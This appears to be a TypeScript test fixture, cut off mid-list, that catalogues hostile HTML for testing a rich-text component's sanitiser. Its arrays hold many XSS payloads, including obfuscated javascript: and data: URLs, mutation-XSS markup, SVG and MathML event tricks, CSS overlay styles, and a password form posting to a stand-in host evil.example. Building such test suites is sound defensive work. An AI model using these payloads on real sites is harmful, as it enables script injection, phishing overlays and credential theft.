/**
 * Hostile HTML a rich text might carry. Every payload that ever ran would
 * open an alert, so a browser check needs only to watch for dialogs, besides
 * looking at what is left in the page.
 */
export interface HostileHtmlCase {
  /**
   * Fills `$name` in the title of the parameterised test in RichText.test.ts, so it is what
   * identifies a failing payload. Keep it unique and let it say which trick the markup uses;
   * nothing in that test branches on it.
   */
  name: string
  /**
   * The markup exactly as the component receives it in its `html` prop, broken nesting and
   * unclosed tags included, since how the parser repairs them is part of the case. Mind the two
   * levels of escaping: `\n` in a literal is already a real line break in the payload, `&#9;`
   * stays as text until the HTML parser turns it into a tab, and a doubled backslash reaches the
   * style as a single one. Tidying or reformatting a payload can therefore remove the very thing
   * it exercises.
   */
  html: string
}

export const hostileHtml: HostileHtmlCase[] = [
  { name: 'script element', html: '<p>会员权益</p><script>alert(1)</script>' },
  { name: 'external script', html: '<script src="https://evil.example/x.js"></script><p>正文</p>' },
  { name: 'script split across a nested tag', html: '<scr<script>ipt>alert(1)</scr</script>ipt>' },
  { name: 'picture with onerror', html: '<img src="x" onerror="alert(1)">' },
  { name: 'unquoted onerror on an unclosed picture', html: '<img src=x onerror=alert(1)//' },
  { name: 'body onload', html: '<body onload="alert(1)"><p>正文</p></body>' },
  { name: 'details ontoggle', html: '<details open ontoggle="alert(1)"><summary>展开</summary>内容</details>' },
  { name: 'link with onclick', html: '<a href="https://example.com/" onclick="alert(1)">官网</a>' },
  { name: 'marquee onstart', html: '<marquee onstart="alert(1)">滚动</marquee>' },
  { name: 'video source onerror', html: '<video><source src="x" onerror="alert(1)"></video>' },
  { name: 'input with autofocus and onfocus', html: '<input autofocus onfocus="alert(1)">' },
  { name: 'javascript link', html: '<a href="javascript:alert(1)">点击领取</a>' },
  { name: 'javascript link in capitals with a leading space', html: '<a href=" JaVaScRiPt:alert(1)">点击领取</a>' },
  { name: 'javascript link in decimal entities', html: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">点击领取</a>' },
  { name: 'javascript link in hex entities without semicolons', html: '<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A;alert(1)">点击领取</a>' },
  { name: 'javascript link with a named colon entity', html: '<a href="javascript&colon;alert(1)">点击领取</a>' },
  { name: 'javascript link split by a tab', html: '<a href="java&#9;script:alert(1)">点击领取</a>' },
  { name: 'javascript link split by a line break', html: '<a href="java\nscript:alert(1)">点击领取</a>' },
  { name: 'javascript link behind a control character', html: '<a href="&#1;javascript:alert(1)">点击领取</a>' },
  { name: 'vbscript link', html: '<a href="vbscript:msgbox(1)">点击领取</a>' },
  { name: 'data HTML link', html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点击领取</a>' },
  { name: 'javascript picture address', html: '<img src="javascript:alert(1)">' },
  { name: 'data SVG picture', html: '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9ImFsZXJ0KDEpIj48L3N2Zz4=">' },
  { name: 'SVG with onload', html: '<svg onload="alert(1)"><circle r="10"></circle></svg>' },
  { name: 'SVG with a script', html: '<svg><script>alert(1)</script></svg>' },
  { name: 'SVG link animated to javascript', html: '<svg><a><animate attributeName="href" values="javascript:alert(1)"></animate><text y="20">点击</text></a></svg>' },
  { name: 'SVG foreignObject', html: '<svg><foreignObject><img src="x" onerror="alert(1)"></foreignObject></svg>' },
  { name: 'MathML mutation', html: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>' },
  { name: 'noscript mutation', html: '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></p></noscript>' },
  { name: 'template content', html: '<template><script>alert(1)</script><img src=x onerror=alert(1)></template>' },
  { name: 'iframe with srcdoc', html: '<iframe srcdoc="<script>alert(1)</script>"></iframe>' },
  { name: 'iframe with a javascript address', html: '<iframe src="javascript:alert(1)"></iframe>' },
  { name: 'frameset', html: '<frameset onload="alert(1)"><frame src="javascript:alert(1)"></frameset>' },
  { name: 'object and embed', html: '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">' },
  { name: 'base address', html: '<base href="https://evil.example/"><a href="/pay">支付</a>' },
  { name: 'meta refresh', html: '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">' },
  { name: 'meta refresh to another site', html: '<meta http-equiv="refresh" content="0;url=https://evil.example/">' },
  { name: 'form posting elsewhere', html: '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>登录</button></form>' },
  { name: 'button with formaction', html: '<form><button formaction="javascript:alert(1)">提交</button></form>' },
  { name: 'stylesheet element', html: '<style>*{position:fixed!important}body{display:none}</style><p>正文</p>' },
  { name: 'external stylesheet', html: '<link rel="stylesheet" href="https://evil.example/x.css">' },
  { name: 'fixed overlay by inline style', html: '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#fff">恭喜中奖，点击领取</div>' },
  { name: 'absolute overlay by inline style', html: '<div style="position: absolute; inset: 0; z-index: 10">覆盖</div>' },
  { name: 'overlay pulled up by a negative margin', html: '<div style="margin-top:-2000px;height:3000px">覆盖</div>' },
  { name: 'overlay pulled up by a negative margin inside nested brackets', html: '<div style="margin-top:calc(0px - (2000px));height:3000px">覆盖</div>' },
  { name: 'overlay moved by a transform', html: '<div style="transform:translateY(-100vh)">覆盖</div>' },
  { name: 'style loading a javascript address', html: '<div style="background-image:url(javascript:alert(1))">背景</div>' },
  { name: 'style with an expression', html: '<div style="width:expression(alert(1))">宽度</div>' },
  { name: 'style hidden in escapes', html: '<div style="posit\\69 on:fixed">覆盖</div>' },
  { name: 'borrowed app class', html: '<div class="van-overlay">覆盖</div>' },
  { name: 'open dialog', html: '<dialog open>弹窗</dialog>' },
  { name: 'popover', html: '<div popover="manual">弹窗</div>' },
  { name: 'element id clobbering', html: '<img id="location" name="cookie" src="https://example.com/a.png">' },
]

/** A payload written around the statement that would run: `__pwned(n)`. */
type Build = (run: string) => string

const EVIL = 'https://evil.example'

/** Tags, each with an event a browser fires on it by itself or that the suite fires on every element. */
const HANDLER_TAGS: Array<[string, (handler: string) => string, string]> = [
  ['picture', h => `<img src="x" ${h}>`, 'onerror'],
  ['picture in a picture element', h => `<picture><img src="x" ${h}></picture>`, 'onerror'],
  ['legacy image tag', h => `<image src="x" ${h}>`, 'onerror'],
  ['svg', h => `<svg ${h}></svg>`, 'onload'],
  ['body', h => `<body ${h}><p>正文</p></body>`, 'onload'],
  ['frame', h => `<iframe ${h}></iframe>`, 'onload'],
  ['video', h => `<video src="x" ${h}></video>`, 'onerror'],
  ['audio', h => `<audio src="x" ${h}></audio>`, 'onerror'],
  ['video source', h => `<video><source src="x" ${h}></video>`, 'onerror'],
  ['track', h => `<video><track src="x" default ${h}></video>`, 'onerror'],
  ['input', h => `<input autofocus ${h}>`, 'onfocus'],
  ['text area', h => `<textarea autofocus ${h}></textarea>`, 'onfocus'],
  ['select', h => `<select autofocus ${h}><option>一</option></select>`, 'onfocus'],
  ['details', h => `<details open ${h}><summary>展开</summary>内容</details>`, 'ontoggle'],
  ['marquee', h => `<marquee ${h}>滚动</marquee>`, 'onstart'],
  ['object', h => `<object data="x" ${h}></object>`, 'onerror'],
  ['embed', h => `<embed src="x" ${h}>`, 'onload'],
  ['link', h => `<a href="#" ${h}>链接</a>`, 'onclick'],
  ['block', h => `<div ${h}>块</div>`, 'onmouseover'],
  ['paragraph', h => `<p ${h}>段落</p>`, 'onpointerdown'],
  ['inline text', h => `<span ${h}>文字</span>`, 'onclick'],
  ['bold text', h => `<b ${h}>粗体</b>`, 'onfocusin'],
  ['table cell', h => `<table><tbody><tr><td ${h}>格</td></tr></tbody></table>`, 'onclick'],
  ['button', h => `<button ${h}>按钮</button>`, 'onclick'],
  ['form', h => `<form ${h}><button>提交</button></form>`, 'onsubmit'],
  ['stylesheet link', h => `<link rel="stylesheet" href="x" ${h}>`, 'onerror'],
  ['style element', h => `<style ${h}></style>`, 'onload'],
  ['frameset', h => `<frameset ${h}></frameset>`, 'onload'],
  ['custom element', h => `<x-widget ${h}>组件</x-widget>`, 'onclick'],
  ['maths', h => `<math ${h}><mi>x</mi></math>`, 'onclick'],
  ['animated block', h => `<div style="animation: van-fade-in 1ms" ${h}>动画</div>`, 'onanimationstart'],
  ['transitioned block', h => `<div style="transition: color 1ms" ${h}>过渡</div>`, 'ontransitionend'],
  ['scrolling block', h => `<div style="overflow:auto;height:10px" ${h}><p>一</p><p>二</p></div>`, 'onscroll'],
  ['picture with a source set', h => `<img src="x" srcset="x 1x" ${h}>`, 'onerror'],
  ['list item', h => `<ul><li ${h}>项</li></ul>`, 'onmouseenter'],
  ['heading', h => `<h1 ${h}>标题</h1>`, 'onpointerenter'],
  ['quote', h => `<blockquote ${h}>引文</blockquote>`, 'onauxclick'],
  ['summary', h => `<details><summary ${h}>展开</summary>内容</details>`, 'onclick'],
]

/** The same handler on a picture, written every way a parser still reads as a handler. */
const HANDLER_SPELLINGS: Array<[string, Build]> = [
  ['unquoted', r => `<img src=x onerror=${r}>`],
  ['double quotes', r => `<img src="x" onerror="${r}">`],
  ['single quotes', r => `<img src='x' onerror='${r}'>`],
  ['back quotes', r => `<img src=x onerror=\`${r}\`>`],
  ['capitals', r => `<IMG SRC="x" ONERROR="${r}">`],
  ['mixed case', r => `<iMg sRc="x" OnErRoR="${r}">`],
  ['line breaks around the equals sign', r => `<img src="x" onerror\n=\n"${r}">`],
  ['slashes for spaces', r => `<img/src="x"/onerror="${r}">`],
  ['no space between attributes', r => `<img src="x"onerror="${r}">`],
  ['a form feed for a space', r => `<img\fsrc="x"\fonerror="${r}">`],
  ['a javascript: label', r => `<img src="x" onerror="javascript:${r}">`],
  ['entities in the code', r => `<img src="x" onerror="${[...r].map(c => `&#${c.charCodeAt(0)};`).join('')}">`],
  ['script escapes in the code', r => `<img src="x" onerror="\\u005f\\u005f${r.slice(2)}">`],
  ['code built at run time', r => `<img src="x" onerror="eval('${r.slice(0, 4)}'+'${r.slice(4)}')">`],
  ['a second handler after an empty one', r => `<img src="x" onerror="" onerror="${r}">`],
  ['an unclosed tag', r => `<img src=x onerror=${r}//`],
  ['a handler that is a URL', r => `<img src="x" onerror="location='javascript:${r}'">`],
  ['the handler set as a property name', r => `<img src="x" ONERROR="${r}" data-x>`],
]

/** `javascript:` written every way a browser still reads as that scheme. */
const SCRIPT_SCHEMES: Array<[string, (code: string) => string]> = [
  ['plain', c => `javascript:${c}`],
  ['capitals', c => `JAVASCRIPT:${c}`],
  ['mixed case', c => `JaVaScRiPt:${c}`],
  ['a leading space', c => ` javascript:${c}`],
  ['a leading tab', c => `\tjavascript:${c}`],
  ['a leading line break', c => `\njavascript:${c}`],
  ['a leading tab entity', c => `&#9;javascript:${c}`],
  ['a leading line break entity', c => `&#10;javascript:${c}`],
  ['a leading control character', c => `&#1;javascript:${c}`],
  ['a tab inside', c => `java\tscript:${c}`],
  ['a tab entity inside', c => `java&#9;script:${c}`],
  ['a line break entity inside', c => `java&#x0A;script:${c}`],
  ['a carriage return entity inside', c => `java&#13;script:${c}`],
  ['a named tab inside', c => `java&Tab;script:${c}`],
  ['a named line break inside', c => `java&NewLine;script:${c}`],
  ['a named colon', c => `javascript&colon;${c}`],
  ['a decimal colon', c => `javascript&#58;${c}`],
  ['a hex colon', c => `javascript&#x3a;${c}`],
  ['decimal entities', c => `${[...'javascript:'].map(ch => `&#${ch.charCodeAt(0)};`).join('')}${c}`],
  ['decimal entities with zeros and no semicolons', c => `${[...'javascript:'].map(ch => `&#000${ch.charCodeAt(0)}`).join('')}${c}`],
  ['hex entities', c => `${[...'javascript:'].map(ch => `&#x${ch.charCodeAt(0).toString(16)};`).join('')}${c}`],
  ['hex entities without semicolons', c => `${[...'javascript:'].map(ch => `&#x${ch.charCodeAt(0).toString(16)}`).join('')}${c}`],
  ['a NUL character inside', c => `java\u0000script:${c}`],
  ['a comment and an encoded line break', c => `javascript://%0a${c}`],
  ['percent-encoded code', c => `javascript:${c.replace(/_/g, '%5F')}`],
  ['a void call first', c => `javascript:void(0);${c}`],
  ['mixed entities and whitespace', c => `&#x6A;ava&#x09;script&#x3A;${c}`],
  ['a leading blank run', c => `\u0001\u0002 \t javascript:${c}`],
]

/** `data:` documents, in the spellings a browser still loads. */
const DATA_DOCUMENTS: Array<[string, (code: string) => string]> = [
  ['an HTML document', c => `data:text/html,<script>parent.${c}</script>`],
  ['an HTML document in capitals', c => `DATA:TEXT/HTML,<script>parent.${c}</script>`],
  ['an HTML document after a space', c => ` data:text/html,<script>parent.${c}</script>`],
  ['an HTML document in base64', c => `data:text/html;base64,${base64(`<script>parent.${c}</script>`)}`],
  ['an HTML document with a character set', c => `data:text/html;charset=utf-8;base64,${base64(`<script>parent.${c}</script>`)}`],
  ['an HTML document with a tab in the scheme', c => `da&#9;ta:text/html,<script>parent.${c}</script>`],
  ['an HTML document with a named colon', c => `data&colon;text/html,<script>parent.${c}</script>`],
  ['an HTML document behind an entity', c => `&#100;ata:text/html,<script>parent.${c}</script>`],
  ['an XHTML document', c => `data:application/xhtml+xml,<html xmlns='http://www.w3.org/1999/xhtml'><script>parent.${c}</script></html>`],
  ['an SVG picture with a handler', c => `data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='parent.${c}'/>`],
  ['an SVG picture in base64', c => `data:image/svg+xml;base64,${base64(`<svg xmlns="http://www.w3.org/2000/svg" onload="parent.${c}"/>`)}`],
  ['a script', c => `data:text/javascript,${c}`],
  ['an untyped text', c => `data:,${c}`],
  ['a percent-encoded HTML document', c => `data:text/html,%3Cscript%3Eparent.${c}%3C/script%3E`],
]

const VBSCRIPT: Array<[string, string]> = [
  ['plain', 'vbscript:msgbox(1)'],
  ['capitals', 'VBSCRIPT:msgbox(1)'],
  ['a leading space', ' vbscript:msgbox(1)'],
  ['a tab entity inside', 'vb&#9;script:msgbox(1)'],
  ['an entity first', '&#118;bscript:msgbox(1)'],
  ['a named colon', 'vbscript&colon;msgbox(1)'],
]

/** Schemes that are not the web: a tap on them must open nothing. */
const OTHER_SCHEMES = ['livescript:x', 'mocha:x', 'feed:javascript:x', 'view-source:https://evil.example/', 'file:///etc/passwd', 'blob:https://evil.example/1', 'filesystem:https://evil.example/temporary/x', 'intent://evil#Intent;scheme=https;end', 'chrome://settings', 'about:blank', 'ms-its:x', 'wss://evil.example/']

/** Places an address can hide in, each filled with a `javascript:` address. */
const SCRIPT_ADDRESS_CARRIERS: Array<[string, (url: string) => string]> = [
  ['a form action', u => `<form action="${u}"><button>提交</button></form>`],
  ['a button formaction', u => `<form><button formaction="${u}">提交</button></form>`],
  ['a submit input formaction', u => `<form><input type="submit" formaction="${u}"></form>`],
  ['a button outside its form', u => `<form id="f1"></form><button form="f1" formaction="${u}">提交</button>`],
  ['an object', u => `<object data="${u}"></object>`],
  ['an embed', u => `<embed src="${u}">`],
  ['a maths link', u => `<math href="${u}"><mi>点击</mi></math>`],
  ['a maths action', u => `<math><maction actiontype="statusline" xlink:href="${u}"><mi>点击</mi></maction></math>`],
  ['an SVG link', u => `<svg><a xlink:href="${u}"><text y="20">点击</text></a></svg>`],
  ['an SVG link by href', u => `<svg><a href="${u}"><rect width="100" height="100"></rect></a></svg>`],
  ['an image map area', u => `<img src="x" usemap="#m1"><map name="m1"><area shape="rect" coords="0,0,999,999" href="${u}"></map>`],
  ['a picture address', u => `<img src="${u}">`],
  ['a video poster', u => `<video poster="${u}"></video>`],
  ['a quote citation', u => `<blockquote cite="${u}">引文</blockquote>`],
  ['a table background', u => `<table background="${u}"><tbody><tr><td>格</td></tr></tbody></table>`],
  ['a frame', u => `<frameset><frame src="${u}"></frameset>`],
  ['an image input', u => `<input type="image" src="${u}">`],
  ['an old search index', u => `<isindex action="${u}" type="image">`],
  ['an object parameter', u => `<object><param name="src" value="${u}"></object>`],
  ['a link with a child to tap', u => `<a href="${u}"><img src="x"><span>点击领取</span></a>`],
  ['a link with a target', u => `<a href="${u}" target="_top">点击领取</a>`],
]

const CSS_OVERLAYS: Array<[string, string]> = [
  ['fixed', 'position:fixed;top:0;left:0'],
  ['absolute', 'position:absolute;top:0;left:0'],
  ['sticky', 'position:sticky;top:0'],
  ['relative and pulled up', 'position:relative;top:-2000px'],
  ['fixed in capitals', 'POSITION:FIXED;TOP:0'],
  ['fixed with spaces', 'position : fixed ; top : 0'],
  ['fixed and important', 'position:fixed!important;top:0'],
  ['fixed and important with a space', 'position:fixed ! important'],
  ['fixed behind a comment in the name', 'position/**/:fixed'],
  ['fixed with a comment inside the name', 'pos/**/ition:fixed'],
  ['fixed with a comment inside the value', 'position:fi/**/xed'],
  ['fixed in a CSS escape', 'position:\\66ixed'],
  ['fixed with the name in an escape', '\\70osition:fixed'],
  ['fixed after an entity', 'position&#58;fixed'],
  ['fixed in a name given by an entity', '&#x70;osition:fixed'],
  ['an inset', 'inset:0'],
  ['the highest layer', 'z-index:2147483647;position:relative'],
  ['moved by a transform', 'transform:translate(0,-100vh)'],
  ['scaled by a transform', 'transform:scale(10)'],
  ['a matrix transform', 'transform:matrix(10,0,0,10,0,-500)'],
  ['the translate property', 'translate:0 -100vh'],
  ['the scale property', 'scale:20'],
  ['the rotate property', 'rotate:180deg'],
  ['zoom', 'zoom:50'],
  ['a clip path beyond the box', 'clip-path:inset(-100vh)'],
  ['a blend mode', 'mix-blend-mode:difference'],
  ['an inverting filter', 'filter:invert(1)'],
  ['a backdrop filter', 'backdrop-filter:blur(20px)'],
  ['a huge outline', 'outline:9999px solid red'],
  ['a huge shadow', 'box-shadow:0 0 0 9999px red'],
  ['a negative top margin', 'margin-top:-2000px'],
  ['a negative margin shorthand', 'margin:-100vh 0 0'],
  ['a negative left margin', 'margin-left:-100vw'],
  ['a small negative margin', 'margin:-1px'],
  ['a negative margin in a calculation', 'margin-top:calc(0px - 100vh)'],
  ['a negative margin by a product', 'margin-top:calc(100vh * -1)'],
  ['a negative margin by a cosine', 'margin-top:calc(100vh * cos(180deg))'],
  ['a negative margin by a cosine of pi', 'margin-top:calc(100vh * cos(pi))'],
  ['a negative margin by a sine', 'margin-top:calc(2000px * sin(270deg))'],
  ['a negative margin by a tangent', 'margin-top:calc(2000px * tan(135deg))'],
  ['a negative margin by a logarithm', 'margin-top:calc(3000px * log(0.5))'],
  ['a negative margin by a remainder', 'margin-top:calc(2000px * rem(3, 2) * sign(cos(pi)))'],
  ['a negative margin by a clamp of a cosine', 'margin-top:clamp(calc(100vh * cos(pi)), calc(100vh * cos(pi)), 0px)'],
  ['a negative margin by the smaller of two', 'margin-top:min(0px, calc(100vh * cos(pi)))'],
  ['a negative logical margin', 'margin-block-start:-100vh'],
  ['a raised inline block', 'display:inline-block;vertical-align:3000px'],
  ['a raised inline block by a calculation', 'vertical-align:calc(100vh * 3)'],
  ['a negative text indent', 'text-indent:-9999px'],
  ['a negative text indent by a cosine', 'text-indent:calc(9999px * cos(pi))'],
  ['a float', 'float:left;width:100vw;height:100vh'],
  ['a background from outside', `background:url(${EVIL}/b.png)`],
  ['a background picture from outside', `background-image:url('${EVIL}/b.png')`],
  ['a background colour followed by a picture', `background-color:red;background:url(${EVIL}/b.png)`],
  ['a javascript background', 'background-image:url(\'javascript:__pwned(0)\')'],
  ['an image set', `background-image:image-set('${EVIL}/b.png' 1x)`],
  ['a prefixed image set', `background-image:-webkit-image-set('${EVIL}/b.png' 1x)`],
  ['a list marker from outside', `list-style:url(${EVIL}/l.png)`],
  ['a list marker picture from outside', `list-style-image:url(${EVIL}/l.png)`],
  ['a border picture from outside', `border-image:url(${EVIL}/b.png) 30`],
  ['a cursor from outside', `cursor:url(${EVIL}/c.cur),auto`],
  ['an import', `@import url(${EVIL}/i.css)`],
  ['an old behaviour', `behavior:url(${EVIL}/x.htc)`],
  ['an old binding', `-moz-binding:url(${EVIL}/x.xml#x)`],
  ['an expression', 'width:expression(__pwned(0))'],
  ['a variable', 'color:var(--x);position:var(--p)'],
  ['a quoted font name hiding a declaration', 'font-family:\'a;position:fixed;b\''],
  ['a closing brace and a new rule', 'color:red;}*{position:fixed}'],
  ['a line break before a declaration', 'color:red\n;position:fixed'],
  ['a huge font', 'font-size:100vh;line-height:100vh'],
  ['a huge box', 'width:1000vw;height:1000vh'],
  ['a content property', 'content:\'覆盖\''],
  ['a grid placement', 'display:grid;grid-area:1/1'],
  ['a container reaching out', 'contain:none;overflow:visible;position:relative;top:-100vh'],
  ['an anchor position', 'position-anchor:--a;position:fixed;inset-area:top'],
  ['a will-change layer', 'will-change:transform;transform:translateZ(0) translateY(-100vh)'],
]

const BASES: Array<[string, string]> = [
  ['a base address elsewhere', `<base href="${EVIL}/"><img src="x"><a href="pay">支付</a>`],
  ['a base address in capitals', `<BASE HREF="${EVIL}/"><img src="x">`],
  ['a base without a scheme', '<base href="//evil.example/"><img src="x">'],
  ['a javascript base', '<base href="javascript:__pwned(0)//"><a href="x">点击</a>'],
  ['a base target', `<base target="_top"><a href="${EVIL}/">官网</a>`],
  ['a base inside SVG', `<svg><base href="${EVIL}/"></base></svg><img src="x">`],
  ['a base in a head', `<head><base href="${EVIL}/"></head><img src="x">`],
]

const METAS: Array<[string, string]> = [
  ['a refresh to javascript', '<meta http-equiv="refresh" content="0;url=javascript:__pwned(0)">'],
  ['a refresh with a space and capitals', `<meta http-equiv="refresh" content="0; URL=${EVIL}/">`],
  ['a refresh with a comma', `<meta http-equiv="refresh" content="0,url=${EVIL}/">`],
  ['a refresh with a quoted address', `<meta http-equiv="refresh" content="0;url='${EVIL}/'">`],
  ['a refresh in capitals', `<META HTTP-EQUIV="Refresh" CONTENT="0;URL=${EVIL}/">`],
  ['a refresh to a data document', '<meta http-equiv="refresh" content="0;url=data:text/html,<script>parent.__pwned(0)</script>">'],
  ['a refresh to the app itself', '<meta http-equiv="refresh" content="0;url=/?path=/pages/dlzc/member/member">'],
  ['a reload', '<meta http-equiv="refresh" content="1">'],
  ['a cookie', '<meta http-equiv="set-cookie" content="session=stolen">'],
  ['a content security policy', '<meta http-equiv="Content-Security-Policy" content="script-src \'none\'">'],
  ['a viewport', '<meta name="viewport" content="width=10000">'],
  ['a character set', '<meta charset="utf-7">'],
  ['a referrer policy', '<meta name="referrer" content="unsafe-url">'],
]

const FORMS: Array<[string, string]> = [
  ['a password form posting elsewhere', `<form action="${EVIL}/steal" method="post"><input name="password" type="password" autofocus><button>登录</button></form>`],
  ['a form that clobbers the sink', '<form name="__pwned"><input name="x"></form>'],
  ['a form that clobbers the cleaner', '<form><input name="attributes"><input name="removeAttribute"></form>'],
  ['a checkbox with a change handler', '<label><input type="checkbox" checked onchange="__pwned(0)">勾选</label>'],
  ['a field set', '<fieldset><legend>标题</legend><input value="x"></fieldset>'],
  ['a key generator', '<keygen autofocus onfocus="__pwned(0)">'],
  ['a dialog form', '<form method="dialog"><button>关闭</button></form>'],
  ['an image input from outside', `<input type="image" src="${EVIL}/i.png">`],
  ['a popover button', '<button popovertarget="p1">打开</button><div popover id="p1">弹窗</div>'],
  ['an output and a data list', '<output>1</output><datalist><option value="x"></datalist>'],
]

const FRAMES: Array<[string, string]> = [
  ['a frame from outside', `<iframe src="${EVIL}/"></iframe>`],
  ['a frame of the app itself', '<iframe src="/?path=/pages/dlzc/member/member"></iframe>'],
  ['a frame over the whole screen', `<iframe style="position:fixed;inset:0;width:100vw;height:100vh" src="${EVIL}/"></iframe>`],
  ['a frame document in entities', '<iframe srcdoc="&lt;script&gt;parent.__pwned(0)&lt;/script&gt;"></iframe>'],
  ['a frame document with a handler', '<iframe srcdoc="<img src=x onerror=parent.__pwned(0)>"></iframe>'],
  ['a frame of a data document', '<iframe src="data:text/html,<script>parent.__pwned(0)</script>"></iframe>'],
  ['a frame set from outside', `<frameset><frame src="${EVIL}/"></frameset>`],
  ['an object from outside', `<object data="${EVIL}/o.html"></object>`],
  ['an object of a data document', '<object type="text/html" data="data:text/html,<script>parent.__pwned(0)</script>"></object>'],
  ['an embed from outside', `<embed src="${EVIL}/e.swf">`],
  ['an embed of an SVG document', '<embed type="image/svg+xml" src="data:image/svg+xml,<svg xmlns=\'http://www.w3.org/2000/svg\' onload=\'parent.__pwned(0)\'/>">'],
  ['a portal', `<portal src="${EVIL}/"></portal>`],
  ['a fenced frame', `<fencedframe src="${EVIL}/"></fencedframe>`],
  ['an applet', '<applet code="x.class"></applet>'],
]

/** Markup a cleaner reads one way and a second parse reads another. */
const MUTATIONS: Build[] = [
  r => `<noscript><p title="</noscript><img src=x onerror=${r}>"></p></noscript>`,
  r => `<noembed><p title="</noembed><img src=x onerror=${r}>"></p></noembed>`,
  r => `<noframes><p title="</noframes><img src=x onerror=${r}>"></p></noframes>`,
  r => `<iframe><p title="</iframe><img src=x onerror=${r}>"></p></iframe>`,
  r => `<xmp><p title="</xmp><img src=x onerror=${r}>"></p></xmp>`,
  r => `<title><p title="</title><img src=x onerror=${r}>"></p></title>`,
  r => `<textarea><p title="</textarea><img src=x onerror=${r}>"></p></textarea>`,
  r => `<style><p title="</style><img src=x onerror=${r}>"></p></style>`,
  r => `<template><p title="</template><img src=x onerror=${r}>"></p></template>`,
  r => `<svg></p><style><a id="</style><img src=1 onerror=${r}>"></a></style></svg>`,
  r => `<svg><p><style><a id="</style><img src=1 onerror=${r}>"></a></style></p></svg>`,
  r => `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${r}&gt;"></style></mglyph></table></mtext></math>`,
  r => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${r}></style></mglyph></form></mtext></math></form>`,
  r => `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=${r}>"></a></style></mtext></svg></mglyph></h1></mtext></math>`,
  r => `<svg><foreignobject><p><style><p title="</style><iframe onload&#x3d;${r}>"></p></style></p></foreignobject></svg>`,
  r => `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${r} src=1>"></path></textarea></mtext></svg></mglyph></mi></math>`,
  r => `<a><table><a><img src=x onerror=${r}></a></table></a>`,
  r => `<select><template><style><img src=x onerror=${r}></style></template></select>`,
  r => `<table><caption><svg><style><img src=x onerror=${r}></style></svg></caption></table>`,
  r => `<!--><img src=x onerror=${r}>-->`,
  r => `<!----!><img src=x onerror=${r}>-->`,
  r => `<!-- --!><img src=x onerror=${r}>-->`,
  r => `<svg><![CDATA[><img src=x onerror=${r}>]]></svg>`,
  r => `<?xml-stylesheet ><img src=x onerror=${r}>?>`,
  r => `<svg><title><![CDATA[</title><img src=x onerror=${r}>]]></title></svg>`,
  r => `<svg><desc><img src=x onerror=${r}></desc></svg>`,
  r => `<math><style><img src=x onerror=${r}></style></math>`,
  r => `<svg><style><img src=x onerror=${r}></style></svg>`,
  r => `<svg><a><style><img src=x onerror=${r}></style></a></svg>`,
  r => `<template><template><img src=x onerror=${r}></template></template>`,
  r => `<noscript><style></noscript><img src=x onerror=${r}></style></noscript>`,
  r => `<style><style/><img src=x onerror=${r}></style>`,
  r => `<div title="&lt;img src=x onerror=${r}&gt;">实体</div>`,
  r => `<p>&lt;img src=x onerror=${r}&gt;</p>`,
  r => `<div>&lt;script&gt;${r}&lt;/script&gt;</div>`,
  r => `<math><annotation-xml encoding="text/html"><img src=x onerror=${r}></annotation-xml></math>`,
  r => `<svg><foreignObject><iframe srcdoc="<script>parent.${r}</script>"></iframe></foreignObject></svg>`,
  r => `<div id="x"><form id="x"><img src=x onerror=${r}></form></div>`,
  r => `<svg><discard onbegin=${r}></discard></svg>`,
  r => `<img src="x" alt="a>b" onerror="${r}">`,
  r => `<img alt='p width="' title=" src=x onerror=${r} ">`,
  r => `<img src=x title="</p><img src=x onerror=${r}>">`,
  r => `<a href="https://example.com/">链接<style><img src=x onerror=${r}></style></a>`,
  r => `<table><tbody><tr><td><math><mtext></td></tr></tbody></table><img src=x onerror=${r}>`,
  r => `<html><head><script>${r}</script></head><body><p>正文</p></body></html>`,
]

const SVG_TRICKS: Build[] = [
  r => `<svg><animate onbegin=${r} attributeName="x" dur="1s"></animate></svg>`,
  r => `<svg><set onbegin=${r} attributeName="x" to="1"></set></svg>`,
  r => `<svg><a><animate attributeName="href" values="javascript:${r}"></animate><text y="20">点击</text></a></svg>`,
  r => `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${r}'/></svg>#x"></use></svg>`,
  r => `<svg><image href="x" onerror="${r}"></image></svg>`,
  () => `<svg><image href="${EVIL}/i.png"></image></svg>`,
  r => `<svg><script href="data:,${r}"></script></svg>`,
  r => `<svg><script xlink:href="data:,${r}"></script></svg>`,
  r => `<svg><foreignObject><body onload="${r}"></body></foreignObject></svg>`,
  r => `<svg><handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">${r}</handler></svg>`,
  r => `<svg><set attributeName="onmouseover" to="${r}"></set><rect width="100" height="100"></rect></svg>`,
  r => `<svg><animate attributeName="onload" to="${r}"></animate></svg>`,
  () => `<svg><filter id="f"><feImage href="${EVIL}/f.png"></feImage></filter></svg>`,
  () => `<svg><style>@import url(${EVIL}/s.css);</style></svg>`,
  () => '<svg width="100%" height="100%" style="position:fixed;top:0;left:0"><rect width="100%" height="100%" fill="red"></rect></svg>',
  r => `<svg><filter><feImage xlink:href="javascript:${r}"></feImage></filter></svg>`,
  r => `<svg><text><textPath href="javascript:${r}">路径</textPath></text></svg>`,
  r => `<svg><iframe src="javascript:${r}"></iframe></svg>`,
  r => `<svg><title><img src=x onerror=${r}></title></svg>`,
  () => `<svg viewBox="0 0 1 1" style="width:100vw;height:100vh"><a href="${EVIL}/"><rect width="1" height="1"></rect></a></svg>`,
  r => `<svg><script>${r}</script></svg>`,
